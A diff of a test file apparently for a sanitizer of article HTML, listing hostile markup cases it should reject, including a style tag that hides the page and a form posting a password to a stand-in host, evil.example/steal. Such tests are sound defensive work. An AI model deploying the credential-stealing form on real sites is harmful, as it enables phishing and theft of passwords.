@@ -37,7 +37,7 @@ describe('article markup', () => {
   }
 
   it.each([
-    ['a style element that restyles the app', '<style>body{display:none}</style><p>正文</p>', 'style'],
+    ['a style element that restyles the app', '<p>正文</p><style>body{display:none}</style><p>再</p>', 'style'],
     ['a form posting a password elsewhere', '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>', 'form'],
     ['a lone password input', '<input type="password">', 'input'],
     ['a text area and a select', '<textarea></textarea><select><option>1</option></select>', 'textarea'],
